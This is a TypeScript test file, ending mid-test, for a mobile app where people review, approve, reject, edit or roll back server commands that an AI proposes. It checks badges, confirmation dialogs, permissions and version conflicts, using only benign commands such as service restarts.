/*
 * Drives the Changes tab and the screen of a single change through the rendered app, and checks on
 * their own the functions that label risk, split a result and decide whether an undo is offered.
 * Most tests take one path: pick a change by its properties through an api client, connect an
 * account, render a location, press what a person would, then compare the screen with the requests
 * home.sent returns. Changes made through home.api bypass the app, so they play somebody acting
 * elsewhere. Answers for the device prompt have to be queued before the press that leads to it.
 * Checks that something is absent follow a wait, since a screen still loading would pass them too.
 */
import { act, cleanup, fireEvent, screen, within } from "@testing-library/react-native";
import { RefreshControl } from "react-native";

import type { HubApi } from "@/api/client";
import { Change, Server } from "@/api/models";

import { canRollBack, ChangesTab, hiddenTexts, resultView, riskColor, riskText } from "./changes";
import { grantThen } from "./nav";
import {
  accountLoaded,
  consoleApi,
  consolePerTest,
  failRequests,
  findChange,
  gone,
  holdRequests,
  openTab,
  press,
  renderApp,
  shown,
  until,
  type Connected,
} from "@/testing/home_harness";
import { palette } from "./theme";

const home = consolePerTest();

/** Opens the change as the app's own notice would for `then`, or as any other location. */
async function openChange(username: string, id: string, then?: string): Promise<Connected> {
  // The order counts: the hub id comes from connecting, and the grant has to be in place before
  // the screen renders, because a ?then= in the location starts nothing by itself. Waiting for
  // "Command" means callers get a screen whose change has loaded.
  const connected = await home.connect(username);
  if (then !== undefined) grantThen(connected.hub.id, id, then);
  renderApp(connected, `/hub/${connected.hub.id}/change/${id}` + (then === undefined ? "" : "?then=" + then));
  await shown("Command");
  return connected;
}

/**
 * Approving one of these asks the conflict question before anything else; the high risk is there
 * for the test that checks the risk badge's text and colour.
 */
const flagged = (c: Change) => c.pending && c.policyFlags.length > 0 && c.risk === "high";
/**
 * With no policy flags, Approve goes straight to the device prompt or its fallback dialog, so
 * tests using this needn't answer a conflict question first.
 */
const fixing = (c: Change) => c.pending && c.errorId !== null && c.policyFlags.length === 0 && !c.isRollback;
/**
 * Narrower than canRollBack, which accepts failed changes too: the cases built on this one expect
 * a change that ran to its end.
 */
const undoable = (c: Change) => c.status === "completed" && canRollBack(c);

/**
 * The spread comes after the id, so a row can set any field, the id included, and whatever it
 * leaves out reaches fromJson as missing.
 */
const change = (json: Record<string, unknown>) => Change.fromJson({ id: "7", ...json });

describe("pure pieces", () => {
  // A change with a null risk reads as medium in text and colour alike, so it isn't taken for
  // harmless. Low and none share a colour and differ in their text.
  test.each([
    ["high", "high risk", palette.error],
    ["medium", "medium risk", palette.warning],
    [null, "medium risk", palette.warning],
    ["low", "low risk", palette.success],
    ["none", "no risk", palette.success],
  ])("risk %p reads %p", (risk, text, color) => {
    expect(riskText(change({ risk }))).toBe(text);
    expect(riskColor(change({ risk }))).toBe(color);
  });

  // A JSON object is taken apart: stdout "half" and stderr "then broke" become "half\nthen broke",
  // an empty stream adds no line, and without exit_code the heading is plain "Result". Text that
  // isn't JSON, and JSON that isn't an object, such as a list or 42, is shown as it came.
  test.each([
    ['{"exit_code": 0, "stdout": "", "stderr": ""}', "Result: exit 0", "(no output)"],
    ['{"exit_code": 1, "stdout": "half", "stderr": "then broke"}', "Result: exit 1", "half\nthen broke"],
    ['{"exit_code": 2, "stderr": "only errors"}', "Result: exit 2", "only errors"],
    ['{"stdout": "no code"}', "Result", "no code"],
    ["Done, nothing to report.", "Result", "Done, nothing to report."],
    ['["a", "list"]', "Result", '["a", "list"]'],
    ["42", "Result", "42"],
  ])("result %s", (result, heading, body) => {
    expect(resultView(result)).toEqual({ heading, body });
  });

  // The base row can be rolled back. Each later row changes one field of it, so every false row
  // shows a condition that is enough by itself to refuse; a failed run is the one altered row that
  // still allows an undo.
  const ran = { status: "completed", rollback_command: "undo it" };
  test.each([
    [ran, true],
    [{ ...ran, status: "failed" }, true],
    [{ ...ran, status: "rejected" }, false],
    [{ ...ran, status: "executing" }, false],
    [{ ...ran, rollback_command: "" }, false],
    [{ ...ran, rolled_back: true }, false],
    [{ ...ran, rollback_status: "pending" }, false],
    [{ ...ran, change_type: "rollback" }, false],
  ])("roll back %j: %p", (json, expected) => {
    expect(canRollBack(change(json))).toBe(expected);
  });
});

test("the Changes tab lists the waiting and the decided changes with their badges", async () => {
  const connected = await home.connect("dev");
  // These two lists are the yardstick for the tiles' number and order below, so they ask for the
  // same groups of statuses as the tab's two segments.
  const pending = await home.api.changes(200, ["pending"]);
  const decided = await home.api.changes(50, ["executing", "completed", "failed", "rejected"]);
  const servers = await home.api.servers();
  renderApp(connected, "/hub/" + connected.hub.id);
  await shown("Waiting for a decision");
  await openTab("Changes");
  // The full count is awaited first because the tiles are then matched with the changes by
  // position.
  await until(() => screen.queryAllByTestId("change-tile").length === pending.length, "the waiting changes");

  // The names come with the servers list, which loads beside the changes.
  const named = pending.find((c) => servers.some((s) => s.id === c.serverId))!;
  await shown(servers.find((s) => s.id === named.serverId)!.name);
  const tiles = screen.getAllByTestId("change-tile");
  // Tile i has to be change i: this checks the order along with the contents. Both badge checks
  // work in either direction, so a badge on a change that shouldn't have it fails as well.
  pending.forEach((c, i) => {
    const tile = within(tiles[i]!);
    expect(tile.getByText(c.title)).toBeOnTheScreen();
    expect(tile.getByText(riskText(c))).toHaveStyle({ color: riskColor(c) });
    expect(tile.queryByText("rollback") !== null).toBe(c.isRollback);
    expect(tile.queryByText("fixes a problem") !== null).toBe(c.errorId !== null);
    // Named by the server's host name, as problems are; its address only for a server not listed.
    const name = servers.find((s) => s.id === c.serverId)?.name ?? c.serverIp;
    // For a server that isn't listed, the name falls back to the address and the next check is
    // skipped, as the address is then meant to be there. With neither, the name is null and
    // nothing is asserted about it.
    if (name !== null) expect(tile.getByText(name)).toBeOnTheScreen();
    if (name !== c.serverIp && c.serverIp !== null) expect(tile.queryByText(c.serverIp)).toBeNull();
  });
  // Guards the loop above against passing on nothing: the data must hold a waiting change on a
  // listed server with a host name, a rollback, and a change that fixes a problem.
  expect(pending.some((c) => servers.some((s) => s.id === c.serverId && s.hostname))).toBe(true);
  expect(pending.some((c) => c.isRollback) && pending.some((c) => c.errorId !== null)).toBe(true);

  // A server renamed in the list: the tiles naming it follow.
  const s = servers.find((x) => x.id === named.serverId)!;
  // The constructor takes its values by position, so they must stay in this order; the third one,
  // the host name, is the only one that differs from the server it copies.
  const renamed = new Server(
    s.id,
    s.ip,
    "renamed-host",
    s.inferredRole,
    s.status,
    s.openProblems,
    s.orgId,
    s.orgName,
    s.watchState,
    s.issues,
    s.analyzedAt,
    s.agentVersion,
    s.platform,
  );
  // Writing under the servers' query key changes the list in the cache without a request, so the
  // tiles can follow only by reading the shared list rather than a name copied into each of them.
  const key = ["hub", connected.hub.id, "servers"];
  act(() => {
    connected.app.queryClient.setQueryData(
      key,
      servers.map((x) => (x.id === s.id ? renamed : x)),
    );
  });
  await shown("renamed-host");
  // As many tiles as that server has waiting changes must carry the new name: fewer would mean a
  // tile kept the old one.
  expect(screen.getAllByText("renamed-host")).toHaveLength(pending.filter((c) => c.serverId === s.id).length);

  await press("Decided");
  await until(() => screen.queryAllByTestId("change-tile").length === decided.length, "the decided changes");
  screen.getAllByTestId("change-tile").forEach((tile, i) => {
    const c = decided[i]!;
    // Completed takes the success colour and any other status in this segment is expected in the
    // error colour.
    expect(within(tile).getByText(c.status)).toHaveStyle({
      color: palette[c.status === "completed" ? "success" : "error"],
    });
    // Risk matters while a decision is open, so decided tiles carry no risk badge. The pattern
    // fits all the texts in the risk table, from "high risk" to "no risk".
    expect(within(tile).queryByText(/ risk$/)).toBeNull();
  });

  await press(decided[0]!.title);
  expect(await shown("Command")).toBeOnTheScreen();
  expect(screen.getByText(decided[0]!.command ?? "")).toBeOnTheScreen();
});

test("pulling the Changes tab down waits for the segment shown, not for the other one", async () => {
  const connected = await home.connect("dev");
  const { device } = connected;
  renderApp(connected, "/hub/" + connected.hub.id);
  await shown("Waiting for a decision");
  await openTab("Changes");
  await until(() => screen.queryAllByTestId("change-tile").length > 0, "the waiting changes");
  // Nothing on the event stream: only the pull brings the new proposal in.
  home.demo.silence(true);
  const made = home.demo.fleet.proposeChange({ command: "systemctl restart chrony" });
  // Gives null for other paths, so holding by status leaves the rest of the app's requests alone.
  // searchParams.get decodes the value, so several statuses compare as plain text joined by
  // commas.
  const statuses = (url: URL) =>
    url.pathname === "/api/v1/approvals" ? url.searchParams.get("status") : null;
  // A function rather than a kept element, because the refreshing prop has to be read from the
  // current render each time.
  const control = () => screen.UNSAFE_getByType(ChangesTab).findByType(RefreshControl);
  // Pulls down while the load named by `held` is stuck. If the indicator waited for both segments
  // it would still be turning and the last wait would fail. The caller gets the hold back and has
  // to release it.
  const pull = async (held: string) => {
    const slow = holdRequests(device, (url) => statuses(url) === held);
    await act(async () => fireEvent(control(), "refresh"));
    // Proves that the pull did start the other segment's load. Without this, the indicator's end
    // would say nothing about which load it waits for.
    await until(() => slow.held() === 1, "the other segment's load");
    await until(() => control().props.refreshing === false, "the indicator to end");
    return slow;
  };

  // The waiting segment is on screen, so it is the decided load that is held, and the new proposal
  // must still turn up as the first tile.
  const decided = await pull("executing,completed,failed,rejected");
  expect(
    within(screen.getAllByTestId("change-tile")[0]!).getByText(String(made.description)),
  ).toBeOnTheScreen();
  decided.release();

  // With the event stream silent, this rejection moves the change to the other segment without the
  // app hearing of it, which sets up the same check the other way round.
  await home.api.reject(String(made.id));
  await press("Decided");
  await until(() => screen.queryAllByTestId("change-tile").length > 0, "the decided changes");
  const waiting = await pull("pending");
  expect(
    within(screen.getAllByTestId("change-tile")[0]!).getByText(String(made.description)),
  ).toBeOnTheScreen();
  expect(within(screen.getAllByTestId("change-tile")[0]!).getByText("rejected")).toBeOnTheScreen();
  waiting.release();
});

test("a pending change with conflicts shows every part of its view", async () => {
  const c = await findChange(home.api, flagged, "pending, high risk and in conflict");
  await openChange("dev", c.id);

  expect(screen.getByText(c.title)).toBeOnTheScreen();
  expect(screen.getByText("pending")).toHaveStyle({ color: palette.warning });
  expect(screen.getByText("high risk")).toHaveStyle({ color: palette.error });
  expect(screen.getByText(c.changeType ?? "")).toHaveStyle({ color: palette.muted });
  expect(screen.getByText("⚠ conflicts")).toHaveStyle({ color: palette.error });
  // The tile's server name comes from the servers list, and the age depends on the clock, so the
  // pattern takes "just now" as well as an age like "5 min ago".
  const name = (await home.api.servers()).find((s) => s.id === c.serverId)!.name;
  expect(await shown(new RegExp(`^On ${name} · proposed (just now|\\d+ (min|h|d) ago)$`))).toBeOnTheScreen();
  expect(screen.getByText("⚠ This would break something your network relies on")).toBeOnTheScreen();
  for (const flag of c.policyFlags)
    expect(screen.getByText(`• ${flag.item}: it ${flag.why}`)).toBeOnTheScreen();
  expect(
    screen.getByText("It doesn't run straight away. Approving it asks you to confirm first."),
  ).toBeOnTheScreen();
  expect(screen.getByText(c.command ?? "")).toBeOnTheScreen();
  expect(screen.getByText("Undo")).toBeOnTheScreen();
  expect(screen.getByText(c.rollbackCommand ?? "")).toBeOnTheScreen();
  expect(screen.getByText("Why")).toBeOnTheScreen();
  expect(screen.getByText(c.reasoning ?? "")).toBeOnTheScreen();
  // Nobody has decided this change and it hasn't run, so there must be neither a line naming who
  // decided it nor a result.
  expect(screen.queryByText(/^(Approved|Rejected) by /)).toBeNull();
  expect(screen.queryByText(/^Result/)).toBeNull();
});

/** Approves a waiting change with an undo as `api`'s account and waits until it has run. */
async function runOne(api: HubApi): Promise<void> {
  // Changes with policy flags are left out because approving one takes an acknowledgement, which
  // the call below doesn't give. Rollbacks are left out because they offer no undo of their own.
  const c = await findChange(
    api,
    (x) => x.pending && !x.isRollback && (x.rollbackCommand ?? "") !== "" && x.policyFlags.length === 0,
    "pending with an undo",
  );
  await api.approve(c.id, c.version);
  // Only "completed" ends the loop. A change that ends any other way runs into the error after 101
  // pauses of 20 ms, a little over 2 seconds plus the time of the requests.
  for (let i = 0; (await api.change(c.id)).status !== "completed"; i++) {
    if (i > 100) throw new Error("Change " + c.id + " did not complete.");
    await new Promise((resolve) => setTimeout(resolve, 20));
  }
}

/**
 * One row of the table below. The same account arranges the data, looks for the change and opens
 * the screen, so a row also fails when its account isn't allowed to do what its arrange step
 * needs.
 */
type Case = {
  what: string;
  user: string;
  /** Makes what the case needs, as that account. */
  arrange?: (api: HubApi) => Promise<void>;
  /**
   * Asked after `arrange` has run, so it can describe a change that exists in that state only
   * because of it.
   */
  fits: (c: Change) => boolean;
  /**
   * Each of these is waited for, whereas the texts in `hides` are looked for once, after the
   * account has loaded.
   */
  shows: (string | RegExp)[];
  hides: (string | RegExp)[];
};

const decide = ["Approve", "Reject", "Edit…"];

// Several rows show the same kind of change to different accounts, so what differs between them
// comes from the account: of the three that open a waiting fix, viewer gets no buttons, oncall can
// decide, and ops can also ask for something else.
test.each<Case>([
  {
    what: "pending, seen without decide",
    user: "viewer",
    fits: fixing,
    shows: ["Your account can't decide changes."],
    hides: [...decide, "Something else…"],
  },
  { what: "pending, decide alone", user: "oncall", fits: fixing, shows: decide, hides: ["Something else…"] },
  {
    what: "pending, decide and analyze",
    user: "ops",
    fits: fixing,
    shows: [...decide, "Something else…"],
    hides: ["Your account can't decide changes."],
  },
  {
    what: "pending and edited",
    user: "dev",
    // There is no arrange step here, so the console's starting data must already hold an edited
    // change that is still waiting.
    fits: (c) => c.pending && c.editedBy !== null,
    shows: [/^edited by \w+$/, ...decide],
    hides: [],
  },
  {
    what: "completed with an undo, with rollback",
    user: "ops",
    arrange: runOne,
    fits: undoable,
    shows: ["Roll back…", "Undo", /^Approved by \w+ /, /^Result: exit \d+$/],
    hides: [...decide, "Rolled back."],
  },
  {
    what: "completed with an undo, without rollback",
    user: "oncall",
    arrange: runOne,
    fits: undoable,
    shows: ["Undo"],
    hides: ["Roll back…"],
  },
  {
    what: "with a rollback proposed already",
    user: "dev",
    // canRollBack refuses while a proposed rollback is pending, so the button is gone while the
    // undo command itself stays in view.
    fits: (c) => !c.pending && !c.isRollback && c.rollbackStatus === "pending" && !c.rolledBack,
    shows: ["Undo", "Its rollback:", "pending"],
    hides: ["Roll back…", "Rolled back."],
  },
  {
    what: "whose proposed rollback was rejected",
    user: "dev",
    // A rollback is a change of its own, so it is rejected by its own id. The change it would undo
    // then carries that outcome in its rollbackStatus, which is what this row opens.
    arrange: async (api) => {
      await runOne(api);
      const ran = await findChange(api, undoable, "completed with an undo");
      const rollback = await api.rollback(ran.id);
      await api.reject(rollback.id);
    },
    fits: (c) => c.rollbackStatus === "rejected",
    shows: ["Undo", "Its rollback:", "rejected"],
    hides: ["Rolled back."],
  },
  {
    what: "rolled back",
    user: "dev",
    fits: (c) => c.rolledBack,
    shows: ["Rolled back."],
    hides: ["Roll back…"],
  },
  {
    what: "itself a rollback that ran",
    user: "dev",
    // A rollback can't be rolled back in turn, so even a completed one shows neither an undo
    // command nor the button.
    fits: (c) => c.isRollback && c.status === "completed",
    shows: ["rollback", /^Result/],
    hides: ["Undo", "Roll back…"],
  },
  {
    what: "rejected",
    user: "dev",
    // A rejected change never ran, so there is no result to show and nothing to undo.
    fits: (c) => c.status === "rejected",
    shows: [/^Rejected by \w+ /],
    hides: ["Roll back…", ...decide, /^Result/],
  },
])("actions of a change $what, for $user", async ({ user, arrange, fits, shows, hides, what }) => {
  // The arranging client signs in as the row's user rather than using home.api, so the approval is
  // made with that account's rights.
  const own = consoleApi(home.demo, user);
  await arrange?.(own);
  const c = await findChange(own, fits, what);
  const opened = await openChange(user, c.id);
  for (const text of shows) expect(await shown(text)).toBeOnTheScreen();
  // Which buttons appear depends on the account's permissions. Checked before those have loaded, a
  // button could be missing merely because it hasn't been drawn yet.
  await accountLoaded(opened);
  for (const text of hides) expect(screen.queryByText(text)).toBeNull();
});

test("a change in conflict asks about the conflicts first, then the screen lock, and sends its acknowledgement", async () => {
  const c = await findChange(home.api, flagged, "pending and in conflict");
  const { device } = await openChange("dev", c.id);
  // A function, so that each check reads the requests recorded up to that moment.
  const approvals = () => home.sent("POST", `/api/v1/approvals/${c.id}/approve`);

  await press("Approve");
  expect(await shown("This would break something your network relies on")).toBeOnTheScreen();
  // The dialog lists the conflicts in one text, one line for each flag, so they are compared as a
  // joined string and not line by line as on the screen itself.
  const lines = c.policyFlags.map((f) => `• ${f.item}: it ${f.why}`).join("\n");
  expect(screen.getByText(lines + "\n\nApprove it only if you're sure.")).toBeOnTheScreen();
  // The conflict question comes first: until it is accepted the device isn't asked, and cancelling
  // leaves it unasked.
  expect(device.auth.prompts).toEqual([]);
  await press("Cancel");
  expect(device.auth.prompts).toEqual([]);

  // A screen lock that refuses: nothing is sent either.
  device.auth.queue(false);
  await press("Approve");
  await press("I understand: approve it");
  await until(() => device.auth.prompts.length > 0, "the device prompt");
  expect(device.auth.prompts).toEqual([`Approve and run this change on ${c.serverIp}`]);
  // The acknowledgement alone sends nothing: it travels in the approval request, and that waits
  // for the device prompt to pass.
  expect(approvals()).toEqual([]);

  device.auth.queue(true);
  await press("Approve");
  await press("I understand: approve it");
  expect(await shown("Approved. It is running now.")).toBeOnTheScreen();
  // One body in the whole list shows that neither the cancelled nor the refused attempt sent
  // anything. `understood` goes along because the person accepted the conflicts; an approval
  // without conflicts sends just the version.
  expect(approvals().map((r) => r.body)).toEqual([{ version: c.version, understood: true }]);
  await gone("Approve");
});

test("without a screen lock the fallback dialog asks; an approval the console refuses shows why, then the change as it is now", async () => {
  const c = await findChange(home.api, fixing, "pending");
  await openChange("dev", c.id);
  // Someone edits it while this screen shows the old version.
  await home.api.edit(c.id, c.version, "systemctl reload nginx", "");

  // No answer is queued for the device prompt, so the device counts as having no screen lock and
  // the app asks with its own dialog.
  await press("Approve");
  const question = `Approve and run this change on ${c.serverIp}?`;
  expect(
    await shown(
      question +
        "\n\nThis device has no screen lock, so the app can only ask. Set one up to protect approvals.",
    ),
  ).toBeOnTheScreen();
  expect(screen.getByText("Confirm")).toBeOnTheScreen();
  await press("Yes");

  expect(await shown("This change was edited since you saw it. Review it again.")).toBeOnTheScreen();
  expect(await shown("edited by dev")).toBeOnTheScreen();
  expect(screen.getByText("systemctl reload nginx")).toBeOnTheScreen();
  expect(screen.getByText("pending")).toBeOnTheScreen();
  // The version sent is the one this screen showed, not the one the edit made. That difference is
  // how the console can tell that the person approved something else, so the app mustn't replace
  // it with a newer version on its own.
  expect(home.sent("POST", `/api/v1/approvals/${c.id}/approve`).map((r) => r.body)).toEqual([
    { version: c.version },
  ]);
});

describe("a notice's button", () => {
  test("?then=approve on a pending change starts the approval once, after the screen is drawn", async () => {
    const c = await findChange(home.api, fixing, "pending");
    const connected = await home.connect("dev");
    // One answer: a second prompt would find no screen lock and show the fallback dialog.
    connected.device.auth.queue(true);
    // The grant names the hub, the change and the decision, and is given before the render. The
    // same location without it starts nothing, as a later test shows.
    grantThen(connected.hub.id, c.id, "approve");
    renderApp(connected, `/hub/${connected.hub.id}/change/${c.id}?then=approve`);
    expect(await shown("Approved. It is running now.")).toBeOnTheScreen();
    expect(connected.device.auth.prompts).toEqual([`Approve and run this change on ${c.serverIp}`]);
    await gone("pending");
    // Time for a second start to show itself, for instance from a render after the status changed.
    // Without the pause the count of one could be taken too early.
    await act(() => new Promise((resolve) => setTimeout(resolve, 100)));
    expect(home.sent("POST", `/api/v1/approvals/${c.id}/approve`)).toHaveLength(1);
    expect(screen.queryByText("Confirm")).toBeNull();
  });

  test("?then=reject asks to reject, and rejects on yes", async () => {
    const c = await findChange(home.api, fixing, "pending");
    await openChange("dev", c.id, "reject");
    expect(await shown("Reject this change?")).toBeOnTheScreen();
    expect(screen.getByText("Nothing will run.")).toBeOnTheScreen();
    await press("Reject");
    expect(await shown("Rejected.")).toBeOnTheScreen();
    expect(await shown("rejected")).toBeOnTheScreen();
  });

  test("?then=approve on a change kept from an earlier visit, rejected elsewhere since, asks nothing", async () => {
    const c = await findChange(home.api, flagged, "pending and in conflict");
    // This first visit leaves the change in the app's query cache as pending, which the second
    // visit will find there.
    const connected = await openChange("dev", c.id);
    const { device, hub } = connected;
    expect(screen.getByText("pending")).toBeOnTheScreen();
    // The screen closes; the app, and the change it loaded, live on.
    cleanup();
    await home.api.reject(c.id);

    // The grant is genuine here, so what has to stop the approval is the change's present status.
    // Acting on the cached copy would open the conflict question, whose absence is checked below.
    grantThen(hub.id, c.id, "approve");
    renderApp(connected, `/hub/${hub.id}/change/${c.id}?then=approve`);
    expect(await shown("rejected")).toBeOnTheScreen();
    await act(() => new Promise((resolve) => setTimeout(resolve, 100)));
    expect(screen.queryByText("This would break something your network relies on")).toBeNull();
    expect(screen.queryByText("Confirm")).toBeNull();
    expect(device.auth.prompts).toEqual([]);
    expect(screen.queryByText("Approve")).toBeNull();
    expect(home.sent("POST", `/api/v1/approvals/${c.id}/approve`)).toEqual([]);
  });

  test("a location that asks for a decision by itself, as any link can, starts nothing", async () => {
    const c = await findChange(home.api, fixing, "pending");
    const connected = await home.connect("dev");
    // No grantThen before this render: the location is the same as the one that starts an approval
    // elsewhere, and the missing grant is the whole difference.
    renderApp(connected, `/hub/${connected.hub.id}/change/${c.id}?then=approve`);
    await shown("Command");
    // With the button on screen, the account is known to be able to decide, so the silence that
    // follows isn't down to a missing permission.
    await shown("Approve");
    await act(() => new Promise((resolve) => setTimeout(resolve, 100)));
    expect(screen.queryByText("Confirm")).toBeNull();
    expect(connected.device.auth.prompts).toEqual([]);
    expect(home.sent("POST", `/api/v1/approvals/${c.id}/approve`)).toEqual([]);
  });

  test("?then= on a change whose load failed acts once it loads, on a try again", async () => {
    const c = await findChange(home.api, fixing, "pending");
    const connected = await home.connect("dev");
    const { device, hub } = connected;
    const restore = failRequests(device, (url) => url.pathname.endsWith(`/approvals/${c.id}`));
    // Query defaults apply to every key that begins with this one. Without turning retries off,
    // the query would try again with growing pauses before it reported the error this test waits
    // for.
    connected.app.queryClient.setQueryDefaults(["hub", hub.id, "change"], { retry: false });
    device.auth.queue(true);
    grantThen(hub.id, c.id, "approve");
    renderApp(connected, `/hub/${hub.id}/change/${c.id}?then=approve`);
    await shown(/^Can't reach the console/);
    // The grant has to outlast the failed load without being used: there is no change yet whose
    // status could be checked.
    expect(device.auth.prompts).toEqual([]);
    restore();
    await press("Try again");
    expect(await shown("Approved. It is running now.")).toBeOnTheScreen();
    await until(() => home.sent("POST", `/api/v1/approvals/${c.id}/approve`).length === 1, "the approval");
  });

  test.each(["approve", "reject"])("?then=%s on a change decided meanwhile asks nothing", async (then) => {
    const c = await findChange(home.api, fixing, "pending");
    // Rejected before the screen opens, so the first load already shows a decided change, and the
    // granted decision must be dropped without a question.
    await home.api.reject(c.id);
    const { device } = await openChange("dev", c.id, then);
    expect(screen.getByText("rejected")).toBeOnTheScreen();
    await act(() => new Promise((resolve) => setTimeout(resolve, 100)));
    expect(screen.queryByText("Confirm")).toBeNull();
    expect(screen.queryByText("Reject this change?")).toBeNull();
    expect(device.auth.prompts).toEqual([]);
  });
});

describe("one decision at a time", () => {
  test("two quick taps on Approve ask once and send one approval", async () => {
    const c = await findChange(home.api, flagged, "pending and in conflict");
    await openChange("dev", c.id);
    await shown("Approve");
    const approve = screen.getByText("Approve");
    // Both presses land inside one act, before React draws again, so a button disabled by the
    // first press can't be what stops the second. The guard has to take effect at once, outside
    // the rendered state.
    await act(async () => {
      fireEvent.press(approve);
      fireEvent.press(approve);
    });
    await shown("I understand: approve it");
    expect(screen.getAllByText("I understand: approve it")).toHaveLength(1);
    await press("I understand: approve it");
    // No screen lock here: the fallback dialog, once.
    await shown("Confirm");
    expect(screen.getAllByText("Confirm")).toHaveLength(1);
    await press("Yes");
    expect(await shown("Approved. It is running now.")).toBeOnTheScreen();
    // The console notes a request once it has answered it.
    const approvals = () => home.sent("POST", `/api/v1/approvals/${c.id}/approve`);
    await until(() => approvals().length > 0, "the approval");
    // Leaves time for a second request or dialog to appear before they are counted.
    await act(() => new Promise((resolve) => setTimeout(resolve, 100)));
    expect(approvals()).toHaveLength(1);
    expect(screen.queryByText("Confirm")).toBeNull();
  });

  test("two quick taps on Reject open one dialog", async () => {
    const c = await findChange(home.api, fixing, "pending");
    await openChange("dev", c.id);
    await shown("Reject");
    const reject = screen.getByText("Reject");
    await act(async () => {
      fireEvent.press(reject);
      fireEvent.press(reject);
    });
    await shown("Reject this change?");
    // Two dialogs stacked on each other would look like one to a person, but would show the text
    // twice here.
    expect(screen.getAllByText("Reject this change?")).toHaveLength(1);
    await press("Cancel");
    await gone("Reject this change?");
    expect(home.sent("POST", `/api/v1/approvals/${c.id}/reject`)).toEqual([]);
  });
});

test("a change that failed to load offers to try again", async () => {
  const c = await findChange(home.api, fixing, "pending");
  const connected = await home.connect("dev");
  const restore = failRequests(connected.device, (url) => url.pathname.endsWith(`/approvals/${c.id}`));
  connected.app.queryClient.setQueryDefaults(["hub", connected.hub.id, "change"], { retry: false });
  renderApp(connected, `/hub/${connected.hub.id}/change/${c.id}`);
  await shown(/^Can't reach the console/);
  // The requests must work again before the button is pressed, or the new attempt would fail like
  // the first.
  restore();
  await press("Try again");
  expect(await shown("Command")).toBeOnTheScreen();
  expect(screen.getByText(c.title)).toBeOnTheScreen();
});

test("Reject asks first; Cancel sends nothing", async () => {
  const c = await findChange(home.api, fixing, "pending");
  await openChange("dev", c.id);
  await press("Reject");
  await press("Cancel");
  expect(home.sent("POST", `/api/v1/approvals/${c.id}/reject`)).toEqual([]);
  // The first press is the screen's button and opens the question; the second is the dialog's
  // button of the same name and confirms it.
  await press("Reject");
  await press("Reject");
  expect(await shown("Rejected.")).toBeOnTheScreen();
  expect(await shown(/^Rejected by dev /)).toBeOnTheScreen();
});

test("Edit… sends both commands trimmed with the version seen; the console's refusal keeps the change as it was", async () => {
  const c = await findChange(home.api, fixing, "pending");
  await openChange("dev", c.id);
  const edits = () => home.sent("PATCH", `/api/v1/approvals/${c.id}`).map((r) => r.body);

  await press("Edit…");
  expect(screen.getByText("Edit the change")).toBeOnTheScreen();
  expect(screen.getByLabelText("Command").props.value).toBe(c.command);
  expect(screen.getByLabelText("Undo command (optional)").props.value).toBe(c.rollbackCommand);
  // A keyboard that corrects words would alter a shell command without the person noticing.
  expect(screen.getByLabelText("Command").props.autoCorrect).toBe(false);
  // A phone keyboard's curly quotes: the console refuses them, and says why.
  act(() => fireEvent.changeText(screen.getByLabelText("Command"), "echo ‘hi’"));
  await press("Save");
  expect(
    await shown(
      "The command has typographic quotes or dashes, which a shell reads differently. Use plain ones.",
    ),
  ).toBeOnTheScreen();
  expect(screen.getByText(c.command ?? "")).toBeOnTheScreen();

  await press("Edit…");
  act(() => fireEvent.changeText(screen.getByLabelText("Command"), "  systemctl reload nginx \n"));
  await press("Save");
  expect(await shown("Saved. Review it, then decide.")).toBeOnTheScreen();
  expect(await shown("edited by dev")).toBeOnTheScreen();
  expect(screen.getByText("systemctl reload nginx")).toBeOnTheScreen();
  // Both edits carry the same version, as the refused one changed nothing. The typographic quotes
  // went out as typed, so the refusal is the console's, and the undo command goes along even
  // though only the command was touched.
  expect(edits()).toEqual([
    { version: c.version, command: "echo ‘hi’", rollback_command: c.rollbackCommand },
    { version: c.version, command: "systemctl reload nginx", rollback_command: c.rollbackCommand },
  ]);
});

test("Something else…: a blank ask sends nothing; the AI's answer is the note either way", async () => {
  const c = await findChange(home.api, fixing, "pending with another idea");
  await openChange("dev", c.id);
  const asked = () => home.sent("POST", `/api/v1/approvals/${c.id}/revise`).map((r) => r.body);

  await press("Something else…");
  expect(screen.getByText("Ask for something else")).toBeOnTheScreen();
  act(() =>
    fireEvent.changeText(screen.getByPlaceholderText("e.g. keep root login, but only with keys"), "   "),
  );
  await press("Ask the AI");
  // Three spaces trim to nothing, and an empty ask isn't sent.
  expect(asked()).toEqual([]);

  await press("Something else…");
  act(() =>
    fireEvent.changeText(
      screen.getByPlaceholderText("e.g. keep root login, but only with keys"),
      " the same ",
    ),
  );
  await press("Ask the AI");
  expect(
    await shown(
      "The AI has nothing different to suggest: I looked again with that in mind; the current proposal is still the way I'd do it.",
    ),
  ).toBeOnTheScreen();

  await press("Something else…");
  act(() =>
    fireEvent.changeText(
      screen.getByPlaceholderText("e.g. keep root login, but only with keys"),
      "only the export",
    ),
  );
  await press("Ask the AI");
  expect(await shown(/^The AI proposed something else: Instead: /)).toBeOnTheScreen();
  // " the same " went out trimmed. The second ask could use the same version because an answer
  // with nothing different to suggest leaves the proposal as it was.
  expect(asked()).toEqual([
    { version: c.version, feedback: "the same" },
    { version: c.version, feedback: "only the export" },
  ]);
  // The proposal it replaced is decided now.
  expect(await shown("rejected")).toBeOnTheScreen();
});

test("Roll back… proposes the undo and opens the new pending rollback on top", async () => {
  const c = await findChange(home.api, undoable, "completed with an undo");
  await openChange("dev", c.id);
  await press("Roll back…");
  expect(screen.getByText("Propose a rollback?")).toBeOnTheScreen();
  expect(
    screen.getByText(
      "The undo becomes a new change that needs its own approval:\n\n" + (c.rollbackCommand ?? ""),
    ),
  ).toBeOnTheScreen();
  await press("Propose");
  expect(await shown("Rollback proposed. Approve it to run it.")).toBeOnTheScreen();

  // Looked up by the id it undoes, so it can't be mistaken for another rollback that happens to be
  // waiting.
  const made = await findChange(
    home.api,
    (x) => x.isRollback && x.pending && x.rollbackOf === c.id,
    "the new rollback",
  );
  await shown(made.title);
  expect(screen.getByText("pending")).toBeOnTheScreen();
  expect(screen.getByText(made.command ?? "")).toBeOnTheScreen();
  expect(screen.queryByText("Undo")).toBeNull();
  expect(screen.getByText("Approve")).toBeOnTheScreen();
  // The body is empty: the console is told which change to undo by the path alone, and isn't sent
  // the command that the dialog showed.
  expect(home.sent("POST", `/api/v1/approvals/${c.id}/rollback`).map((r) => r.body)).toEqual([{}]);
});

describe("while the console's work is held", () => {
  test("while an action is sent every button is disabled under a progress bar", async () => {
    const c = await findChange(home.api, fixing, "pending");
    const connected = await home.connect("dev");
    renderApp(connected, `/hub/${connected.hub.id}/change/${c.id}`);
    await shown("Command");
